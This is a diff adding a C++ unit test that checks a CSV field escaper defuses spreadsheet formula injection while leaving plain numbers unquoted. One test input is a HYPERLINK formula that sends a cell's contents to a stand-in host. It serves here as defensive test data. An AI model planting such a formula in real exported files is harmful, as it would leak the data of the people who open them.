@@ -34,6 +34,31 @@ TEST(CsvField, QuotesOnlyWhatNeedsQuotes)
         EXPECT_EQ(csvField(QString::fromUtf8(c.text)), QByteArray(c.written)) << c.name;
 }
 
+TEST(CsvField, ATextASpreadsheetWouldRunGetsAQuoteMarkAndNumbersStayNumbers)
+{
+    const FieldCase cases[] = {
+        {"equals", "=1+2", "'=1+2"},
+        {"plus, quoted for its quotes and comma",
+         "+HYPERLINK(\"http://x.example/?\"&B2,\"A01\")",
+         "\"'+HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"A01\"\")\""},
+        {"minus before a formula", "-5+3", "'-5+3"},
+        {"minus alone", "-", "'-"},
+        {"at", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"tab", "\t=1", "'\t=1"},
+        {"carriage return, quoted", "\r=1", "\"'\r=1\""},
+        {"sign inside", "A01=+-@", "A01=+-@"},
+        {"full-width minus", "－5", "－5"},
+        {"whole number", "170", "170"},
+        {"negative number", "-4294967196", "-4294967196"},
+        {"decimal", "0.25", "0.25"},
+        {"negative decimal", "-91.67", "-91.67"},
+        {"minus and a point only", "-.5", "'-.5"},
+        {"number then text", "-5 元", "'-5 元"},
+    };
+    for (const FieldCase &c : cases)
+        EXPECT_EQ(csvField(QString::fromUtf8(c.text)), QByteArray(c.written)) << c.name;
+}
+
 TEST(CsvDocument, StartsWithTheMarkAndEndsEveryRowWithCrLf)
 {
     EXPECT_EQ(csvDocument({}), "\xef\xbb\xbf");
